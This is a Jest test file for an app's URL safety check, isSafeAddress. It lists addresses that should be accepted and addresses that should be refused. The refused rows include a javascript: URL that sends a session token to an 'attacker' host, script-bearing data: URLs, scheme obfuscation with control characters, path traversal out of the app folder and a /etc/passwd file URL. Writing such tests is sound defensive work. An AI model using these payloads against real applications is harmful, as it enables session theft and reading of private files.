/*
 * Lists which addresses isSafeAddress accepts: http and https addresses with a host, and files
 * below the app's document folder. Script, data and blob addresses, relative paths and control
 * characters are refused.
 */
import { isSafeAddress } from '../safeAddress';

/**
 * The folder ends in a slash, which sets it apart from a sibling such as filesX; rows that climb
 * out with dots, plain or percent-encoded, must fail as well.
 */
const KEPT = 'file:///data/user/0/app/files/';

describe('addresses the app may hand on', () => {
  test.each([
    ['https://school.example/files/a.pdf', true],
    ['http://127.0.0.1:4000/api/course-files/a.webm', true],
    ['HTTPS://school.example/a.pdf', true],
    ['https://school.example/My notes.pdf', true],
    [`${KEPT}12.pdf`, true],
    [`${KEPT}sub/12.pdf`, true],
    ['', false],
    ['javascript:fetch("http://attacker/"+localStorage.getItem("session_token"))', false],
    ['JavaScript:alert(1)', false],
    [' javascript:alert(1)', false],
    ['java\tscript:alert(1)', false],
    ['java\nscript:alert(1)', false],
    ['\u0001javascript:alert(1)', false],
    ['https://school.example/\u0000a.pdf', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['DATA:text/html;base64,PHNjcmlwdD4=', false],
    ['vbscript:msgbox(1)', false],
    ['blob:https://attacker.example/4f1c', false],
    ['blob:http://localhost:8081/4f1c', false],
    ['file:///etc/passwd', false],
    [`${KEPT}../../databases/app.db`, false],
    [`${KEPT}%2e%2E/app.db`, false],
    [`${KEPT}..\\app.db`, false],
    ['file:///data/user/0/app/filesX/12.pdf', false],
    ['//attacker.example/a.pdf', false],
    ['/api/course-files/a.pdf', false],
    ['https:attacker.example', false],
    ['https:///a.pdf', false],
    ['ftp://school.example/a.pdf', false],
    ['intent://scan/#Intent;scheme=zxing;end', false],
  ])('%j: %p', (address, allowed) => {
    expect(isSafeAddress(address, KEPT)).toBe(allowed);
  });

  // With no folder given there is nothing a file address could lie under, so the scheme that
  // passes in the table is refused here.
  test('without a document folder no file address passes', () => {
    expect(isSafeAddress('file:///12.pdf', '')).toBe(false);
  });
});
